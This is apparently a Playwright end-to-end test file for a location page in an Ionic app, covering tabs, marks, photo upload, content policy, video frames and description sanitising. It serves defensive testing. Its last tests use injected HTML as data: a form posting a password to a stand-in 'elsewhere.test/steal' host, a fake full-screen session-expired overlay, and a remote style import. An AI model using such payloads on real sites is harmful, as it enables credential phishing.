/*
 * Drives the location page in a real browser against one running stack and checks its tabs, marks,
 * photo upload, content policy, video frames and description text. `beforeAll` fills the shared
 * `stack` and `jpeg`, so they may be read only inside tests and helpers. A test takes its own page
 * and context, waits in `openLocation` or `openChanged` until the object's name has text, then
 * looks things up through `shown`. `openChanged` also rewrites the server's reply for object 14,
 * which lets the video and description tests choose the data the page receives. The server is
 * shared between tests, so the upload test deletes the photo it has sent.
 */
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import sharp from 'sharp';
import type { Page } from 'playwright-core';
import { startStack, type Stack, alertText, pressAlertButton, focusOn, tabTo, quiet } from './harness';

/**
 * Assigned once in `beforeAll`. What a test changes on the server is still there for the next one;
 * browser state is not, because a test asks for a context of its own and closes it at the end.
 */
let stack: Stack;
let jpeg: Buffer;

beforeAll(async () => {
  stack = await startStack();
  // Draws a plain 64 by 48 picture in memory and encodes it, so the upload test sends real JPEG
  // bytes without needing a picture on disk.
  jpeg = await sharp({ create: { width: 64, height: 48, channels: 3, background: { r: 200, g: 16, b: 46 } } })
    .jpeg({ quality: 80 })
    .toBuffer();
});
afterAll(async () => {
  // If `startStack` fails, `stack` is still undefined here; the `?.` keeps the clean-up from
  // adding an error of its own to the first one.
  await stack?.close();
});

/**
 * Ionic keeps earlier pages of the navigation in the DOM and marks them `ion-page-hidden`. Leaving
 * those out stops a lookup from matching the same `data-test` names on a page that is not on view.
 * The locator is resolved anew at each use, so it may be kept across redraws.
 */
const shown = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden)[data-test="location-page"]');

/**
 * Returns only once the name has text. `goto` is done when the document has loaded, which can be
 * before the app has fetched and drawn the object, so a check made straight after it could meet an
 * empty page. The object must have a name, or the poll gives up after 15 seconds.
 */
async function openLocation(page: Page, id: number) {
  await page.goto(`${stack.appUrl}/app/location/${id}`);
  await expect.poll(() => shown(page).locator('[data-test="location-name"]').first().innerText(), { timeout: 15000 }).not.toBe('');
}

describe('location detail', () => {
  test.each([
    // object 1 has energy class and cubage; object 12 has no technical data at all
    [1, true],
    [12, false],
  ])('object %i opens on its description tab; the technical tab enabled: %s', async (id, enabled) => {
    const { page, context, errors } = await stack.newPage({ storage: await stack.visitorStorage('it') });
    await openLocation(page, id);
    const p = shown(page);
    await expect.poll(() => p.locator('.lumo-title').innerText()).toContain('Strutture');
    expect(await p.locator('[data-test="description-tab"]').isVisible()).toBe(true);
    expect(await p.locator('[data-test="tab-description"]').getAttribute('aria-selected')).toBe('true');
    const tech = p.locator('[data-test="tab-technical"]');
    // Comparing with the string 'true' lets a missing attribute and 'false' both count as enabled.
    // For object 12 `enabled` is false, so the poll waits until the tab says it is disabled.
    await expect.poll(async () => (await tech.getAttribute('aria-disabled')) === 'true').toBe(!enabled);
    // `force` skips Playwright's checks that an element is ready for a click. Without it the click
    // could wait on a disabled tab until the timeout, while here the tab of object 12 has to be
    // clicked to see that nothing opens.
    await tech.click({ force: true });
    if (enabled) {
      await p.locator('[data-test="technical-tab"]').waitFor({ state: 'visible' });
      // the ring chart draws once Chart.js has loaded
      await p.locator('[data-test="chart-1"] canvas').waitFor({ state: 'visible' });
      expect(await p.locator('[data-test="description-tab"]').isVisible()).toBe(false);
    } else {
      // A click that does nothing leaves no event to wait for. Reading the count at once could
      // give 0 merely because a tab that did open had not been drawn yet.
      await quiet(page);
      // A count of 0 asks for more than a hidden tab: the technical panel must not be in the DOM
      // at all.
      expect(await p.locator('[data-test="technical-tab"]').count()).toBe(0);
      expect(await p.locator('[data-test="description-tab"]').isVisible()).toBe(true);
    }
    // Entries that mention sessionStorage are left out; any other entry fails the test, and
    // comparing with an empty list prints it in the failure message.
    expect(errors.filter((e) => !e.includes('sessionStorage'))).toEqual([]);
    await context.close();
  });

  test.each([
    [1, true],
    [12, false],
  ])(
    'object %i: the tabs work by keyboard (Tab reaches the chosen one, the arrows move, Enter chooses; a tab without data is passed over): %s',
    async (id, enabled) => {
      const { page, context, errors } = await stack.newPage({ storage: await stack.visitorStorage('en') });
      await openLocation(page, id);
      const p = shown(page);
      await tabTo(page, '[data-test="location-page"] [data-test="tab-description"]');
      await page.keyboard.press('ArrowRight');
      // The arrow moves the focus without choosing the tab. For object 1 the focus must now be on
      // the technical tab; for object 12 it must not be, since a tab without data is passed over.
      expect(await focusOn(page, '[data-test="location-page"] [data-test="tab-technical"]')).toBe(enabled);
      await page.keyboard.press('Enter');
      if (enabled) {
        await p.locator('[data-test="technical-tab"]').waitFor({ state: 'visible' });
        expect(await p.locator('[data-test="tab-technical"]').getAttribute('aria-selected')).toBe('true');
        // The tab that is not chosen has tabindex -1, so the Tab key passes it by and only the
        // arrow, Home and similar keys reach it. That leaves the tab bar with a single stop for
        // the Tab key.
        expect(await p.locator('[data-test="tab-description"]').getAttribute('tabindex')).toBe('-1');
        // Home brings the focus back to the first tab and Space chooses it. If Home did nothing,
        // Space would act on the technical tab again and the wait for the description panel would
        // run out.
        await page.keyboard.press('Home');
        await page.keyboard.press('Space');
        await p.locator('[data-test="description-tab"]').waitFor({ state: 'visible' });
      } else {
        expect(await p.locator('[data-test="technical-tab"]').count()).toBe(0);
        expect(await p.locator('[data-test="tab-description"]').getAttribute('aria-selected')).toBe('true');
      }
      expect(errors.filter((e) => !e.includes('sessionStorage'))).toEqual([]);
      await context.close();
    },
  );

  test('a rich object shows its blocks in order on both tabs', async () => {
    // object 10: a winner with year, category and a Pontiva issue, photo credits, and every technical block
    const { page, context, errors } = await stack.newPage({ storage: await stack.visitorStorage('en') });
    await openLocation(page, 10);
    const p = shown(page);
    const desc = p.locator('[data-test="description-tab"]');
    // `evaluateAll` below reads the DOM once and does not wait, so the first picture has to be on
    // view before the blocks are collected.
    await desc.locator('[data-test="gallery-slide"] img').first().waitFor({ state: 'visible' });
    // Collects the names in document order and keeps just the blocks listed, dropping inner parts
    // such as the slides. 'website' is in the filter but not in the expected list, so object 10
    // must be drawn without that block. A block drawn twice would show up twice and fail. A new
    // block has to be added to the filter as well, or its place goes unchecked.
    const blocks = await desc
      .locator('[data-test]')
      .evaluateAll((els) =>
        els
          .map((e) => e.getAttribute('data-test'))
          .filter((t) =>
            ['gallery', 'location-name', 'position', 'facts', 'description', 'idea', 'designers', 'awards', 'website', 'credits'].includes(
              t ?? '',
            ),
          ),
      );
    expect(blocks).toEqual(['gallery', 'location-name', 'position', 'facts', 'description', 'idea', 'designers', 'awards', 'credits']);
    // pictures outside the gallery window are not drawn
    expect(await desc.locator('[data-test="gallery-slide"]').count()).toBe(4);
    // The fourth slide keeps its element but holds no `img`, so the number of slides stays right
    // while fewer pictures are loaded.
    expect(await desc.locator('[data-test="gallery-slide"] img').count()).toBe(3);
    // `innerText` carries the line breaks of the layout. Folding white space into single blanks
    // lets 'Placing: Winner' match even if label and value stand on separate lines.
    const awards = (await desc.locator('[data-test="awards"]').innerText()).replace(/\s+/g, ' ');
    expect(awards).toContain('Architecture award');
    expect(awards).toContain('Placing: Winner');
    expect(awards).toContain('Year: 2010');
    expect(awards).toContain('Pontiva: Nr. 24');
    // `[\s\S]*` also runs across line breaks, which a plain dot does not, and the pattern fixes
    // the order: the price comes before the opening.
    expect(await desc.locator('[data-test="facts"]').innerText()).toMatch(/Free[\s\S]*Open to visitors/);

    await p.locator('[data-test="tab-technical"]').click();
    const tech = p.locator('[data-test="technical-tab"]');
    await tech.waitFor({ state: 'visible' });
    expect(await tech.locator('[data-test="energy-icon"]').getAttribute('src')).toBe('/images/icons/icon-g-w.png');
    expect((await tech.locator('[data-test="cubage"]').innerText()).replace(/\s+/g, ' ')).toContain('10.818 m³');
    expect(await tech.locator('[data-test="surfaces"]').innerText()).toContain('2.600');
    expect(await tech.locator('[data-test="energy-shares"]').innerText()).toMatch(/34%[\s\S]*66%/);
    // A visible canvas shows that the chart has been given its element; what is painted on it is
    // not checked here.
    for (const c of [1, 2, 3]) await tech.locator(`[data-test="chart-${c}"] canvas`).waitFor({ state: 'visible' });
    expect(errors.filter((e) => !e.includes('sessionStorage'))).toEqual([]);
    await context.close();
  });

  // In each row `kind` names both the button and its pictures, and `key` is the localStorage entry
  // read back. The first row thus looks for `bookmark-button`, expects `/images/bookmark-off.png`
  // and then `/images/bookmark-on.png`, and reads `preferiti`.
  test.each([
    ['favourite', 'bookmark', 'preferiti', 'The object has been added to your favourites.'],
    ['visit', 'visit', 'visitati', 'The object has been marked as visited.'],
  ])('the %s button shows its alert and the mark survives a reload of the app', async (_n, kind, key, alert) => {
    const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('en') });
    await openLocation(page, 2);
    const button = shown(page).locator(`[data-test="description-tab"] [data-test="${kind}-button"]`);
    // The mark must be off at the start, or the 'on' picture after the click would prove nothing.
    expect(await button.locator('img').getAttribute('src')).toBe(`/images/${kind}-off.png`);
    await button.click();
    expect(await alertText(page)).toContain(alert);
    await pressAlertButton(page, 'OK');
    expect(await button.locator('img').getAttribute('src')).toBe(`/images/${kind}-on.png`);
    // A missing entry becomes an empty list, so the failure reads as `[]` against `['2']` and not
    // as an error from calling `map` on null. The ids are turned into strings because they may be
    // stored as numbers or as text.
    const stored = JSON.parse((await page.evaluate((k) => localStorage.getItem(k), key)) ?? '[]') as Array<{ id: unknown }>;
    expect(stored.map((s) => String(s.id))).toEqual(['2']);

    // The reload throws away what the app holds in memory, so the mark seen afterwards has to come
    // from what was stored.
    await page.reload();
    await openLocation(page, 2);
    const again = shown(page).locator(`[data-test="description-tab"] [data-test="${kind}-button"] img`);
    await expect.poll(() => again.getAttribute('src')).toBe(`/images/${kind}-on.png`);
    await shown(page).locator('[data-test="tab-technical"]').click();
    // The technical tab has a button of its own, which must show the same mark though it was set
    // on the other tab.
    const onTech = shown(page).locator(`[data-test="technical-tab"] [data-test="${kind}-button"] img`);
    await expect.poll(() => onTech.getAttribute('src')).toBe(`/images/${kind}-on.png`);
    await context.close();
  });

  test('a JPEG uploads, shows in the grids of both tabs, and is deleted after confirmation', async () => {
    const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('en') });
    await openLocation(page, 2);
    const p = shown(page);
    // Object 2 must start without photos of the visitor, because the later counts of 1 and 0 are
    // absolute.
    expect(await p.locator('[data-test="my-photo-grid"]').count()).toBe(0);

    await p.locator('[data-test="take-picture"]').click();
    expect(await alertText(page)).toContain('Choose how to submit your picture');
    // The wait is set up before the click and deliberately not awaited yet. The event fires as a
    // result of the click, and a listener added afterwards could miss it.
    const chooser = page.waitForEvent('filechooser');
    await page.locator('ion-alert').last().locator('button', { hasText: 'Gallery' }).click();
    await (await chooser).setFiles({ name: 'facade.jpg', mimeType: 'image/jpeg', buffer: jpeg });

    const sheet = page.locator('ion-modal.photo-upload-sheet');
    await sheet.locator('[data-test="send-picture"]').waitFor({ state: 'visible' });
    // A `blob:` address is made inside the browser, so the preview comes from the chosen file
    // before it has been sent.
    expect(await sheet.locator('img[data-test="upload-preview"]').getAttribute('src')).toMatch(/^blob:/);
    await sheet.locator('[data-test="send-picture"]').click();
    expect(await alertText(page)).toContain('Image uploaded successfully');
    await pressAlertButton(page, 'OK');

    const ownPhotos = p.locator('[data-test="description-tab"] [data-test="my-photo-grid"] img');
    await expect.poll(() => ownPhotos.count(), { timeout: 10000 }).toBe(1);
    // the picture gets its address once the grid has been drawn
    await expect.poll(() => ownPhotos.first().getAttribute('src')).toMatch(/\/uploads\/\d+\.jpg$/);
    // Kept now because the `img` is gone after the deletion, and the last check still needs the
    // address. The poll above has already matched it, so it is not null here.
    const src = (await ownPhotos.first().getAttribute('src'))!;
    // This `fetch` runs in Node and not in the page, so it asks the server directly, without the
    // browser's cache or the page's policy in between.
    const served = await fetch(src);
    expect(served.status).toBe(200);

    // a tap enlarges the photo over the whole screen; a tap anywhere closes it
    await p.locator('[data-test="description-tab"] [data-test="my-photo-grid"] .photo-open').first().click();
    const full = page.locator('ion-modal.photo-fullscreen');
    await full.locator('[data-test="fullscreen-body"] img').waitFor({ state: 'visible' });
    expect(await full.locator('[data-test="fullscreen-body"] img').getAttribute('src')).toBe(await ownPhotos.first().getAttribute('src'));
    await full.locator('[data-test="fullscreen-body"]').click();
    await full.waitFor({ state: 'hidden' });

    await p.locator('[data-test="tab-technical"]').click();
    const techPhotos = p.locator('[data-test="technical-tab"] [data-test="my-photo-grid"] img');
    await expect.poll(() => techPhotos.count()).toBe(1);

    // The deletion is asked for twice: the first round is cancelled and must leave the photo in
    // place, the second is confirmed.
    await p.locator('[data-test="technical-tab"] [data-test="delete-photo"]').click();
    expect(await alertText(page)).toContain('Delete the picture?');
    await pressAlertButton(page, 'Cancel');
    expect(await techPhotos.count()).toBe(1);

    await p.locator('[data-test="technical-tab"] [data-test="delete-photo"]').click();
    await alertText(page);
    await pressAlertButton(page, 'Confirm');
    await expect.poll(() => techPhotos.count()).toBe(0);
    await p.locator('[data-test="tab-description"]').click();
    // Deleting on the technical tab must empty the grid of the description tab too, without a
    // reload.
    expect(await ownPhotos.count()).toBe(0);
    // the server took the app's delete as the owner's: the picture is gone there too
    await expect.poll(async () => (await fetch(src)).status).toBe(404);
    await context.close();
  });
});

/** Opens object 14 with its reply's location changed by `change`; YouTube answers with an empty page. */
async function openChanged(change: (location: Record<string, unknown>) => void) {
  const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('it') });
  // The array is returned while the route goes on adding to it, so a test can poll it for frames
  // requested after `openChanged` has returned.
  const framed: string[] = [];
  // Both routes are set up before `goto`, since a route catches only requests made after it
  // exists. The pattern covers the plain host and the -nocookie one.
  await context.route(/youtube(-nocookie)?\.com/, (route) => {
    framed.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>player</title>' });
  });
  await page.route('**/get/zoo/locations/14?*', async (route) => {
    // The real reply is fetched and changed in place, so the rest of the object stays as the
    // server sends it. `response: res` carries over status and headers, while `json` replaces the
    // body. The return value of `change` is ignored, which is why callers may pass a bare
    // assignment.
    const res = await route.fetch();
    const body = await res.json();
    change(body.location);
    await route.fulfill({ response: res, json: body });
  });
  await page.goto(`${stack.appUrl}/app/location/14`);
  await expect.poll(() => shown(page).locator('[data-test="location-name"]').first().innerText(), { timeout: 15000 }).not.toBe('');
  return { page, context, framed };
}

describe('the page policy', () => {
  test('no form may be sent anywhere and frames come only from YouTube and Facebook', async () => {
    const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('it') });
    const answer = await page.goto(`${stack.appUrl}/app/home`);
    const csp = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content'))!;
    // the same policy comes as a header, which alone can forbid other pages to frame the app
    expect(answer?.headers()['content-security-policy']).toBe(`${csp}; frame-ancestors 'none'`);
    // Gives the whole directive, name included, or '' if the policy lacks it: 'form-action' yields
    // "form-action 'none'". The blank after the name keeps a longer name with the same beginning
    // from matching. As '' would pass a `not.toContain` check, the positive check on `frame-src`
    // is what shows that the directive exists.
    const directive = (name: string) => csp.split('; ').find((d) => d.startsWith(`${name} `)) ?? '';
    expect(directive('form-action')).toBe("form-action 'none'");
    expect(directive('frame-src')).not.toContain("'self'");
    expect(directive('frame-src')).toContain('https://www.youtube-nocookie.com');
    // a form put on the page by any means is not sent
    const blocked = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          // Attached before the form is submitted so the event cannot be missed. It resolves the
          // promise with the name of the directive that stopped the form.
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true });
          const form = document.createElement('form');
          form.action = 'http://elsewhere.test/steal';
          form.method = 'post';
          document.body.appendChild(form);
          form.submit();
          // A promise settles only once, so this has no effect when the violation came first.
          // Without it a missing event would leave the test hanging instead of failing with
          // 'sent'.
          setTimeout(() => resolve('sent'), 3000);
        }),
    );
    expect(blocked).toBe('form-action');
    expect(page.url()).toContain('/app/home');
    await context.close();
  });
});

describe('the video frame', () => {
  test.each([
    ['https://youtube.com/watch?v=lumo0000014', 'https://www.youtube.com/embed/lumo0000014?showinfo=0&controls=0&rel=0'],
    ['https://youtu.be/lumo0000014', 'https://www.youtube.com/embed/lumo0000014?showinfo=0&controls=0&rel=0'],
    [
      'https://www.youtube-nocookie.com/embed/lumo0000014',
      'https://www.youtube-nocookie.com/embed/lumo0000014?showinfo=0&controls=0&rel=0',
    ],
  ])('the YouTube address %s plays in the player at %s', async (value, embed) => {
    const { page, context, framed } = await openChanged((l) => (l.video = [{ value }]));
    const frame = shown(page).locator('[data-test="video-slide"] iframe');
    await expect.poll(() => frame.count()).toBe(1);
    expect(await frame.getAttribute('src')).toBe(embed);
    // The attribute shows what the page wrote; this shows that the browser really asked for it, so
    // the page's policy let the frame through.
    await expect.poll(() => framed).toContain(embed);
    await context.close();
  });

  // A path inside the app, an absolute address on the local machine, and another host whose
  // address has the shape of a watch link: a `v` parameter alone must not be enough.
  test.each(['/app/home?x', `http://127.0.0.1/app/home`, 'https://elsewhere.test/watch?v=abc'])('%s is not framed', async (value) => {
    const { page, context, framed } = await openChanged((l) => (l.video = [{ value }]));
    // This wait has to come first, because the counts of 0 below would also hold before the
    // gallery is drawn. 'attached' asks only that the slide is in the DOM, whether or not it is on
    // view.
    await shown(page).locator('[data-test="video-slide"]').waitFor({ state: 'attached' });
    expect(await shown(page).locator('[data-test="video-slide"] iframe').count()).toBe(0);
    // the app never appears inside itself
    expect(page.frames()).toHaveLength(1);
    expect(framed).toEqual([]);
    await context.close();
  });
});

describe('a hostile description', () => {
  test('shows its text without the form, the overlay or the remote style', async () => {
    const { page, context } = await openChanged((l) => {
      // Each part has its own expected fate. The paragraph stays, the form and its password field
      // go, the covering `div` keeps its words but not its position, and the style goes. Had its
      // rule for `ion-content` taken effect, the page's content would be hidden and the last check
      // on the name would fail.
      l.description =
        '<p>Un museo.</p><form action="http://elsewhere.test/steal"><input type="password" name="pw"><button>Accedi</button></form>' +
        '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Sessione scaduta</div>' +
        '<style>@import url(http://elsewhere.test/x.css); ion-content { display: none }</style>';
    });
    const text = shown(page).locator('[data-test="description-tab"] .body-text').first();
    await expect.poll(() => text.innerText()).toContain('Un museo.');
    expect(await text.innerText()).toContain('Sessione scaduta');
    // Counted over the whole page and not just in the text, so the form cannot have ended up
    // somewhere else.
    expect(await page.locator('form, input[type="password"]').count()).toBe(0);
    expect(await text.locator('style').count()).toBe(0);
    const covering = await page.evaluate(() => {
      // Takes the topmost element at one point of the window. A layer stretched over the whole
      // window would be the one found there.
      const el = document.elementFromPoint(195, 422);
      // True only if that element belongs to the description and is fixed. Otherwise the result is
      // false, null or undefined, hence `toBeFalsy` below.
      return el?.closest('.body-text') && getComputedStyle(el).position === 'fixed';
    });
    expect(covering).toBeFalsy();
    expect(await shown(page).locator('[data-test="location-name"]').first().isVisible()).toBe(true);
    await context.close();
  });
});
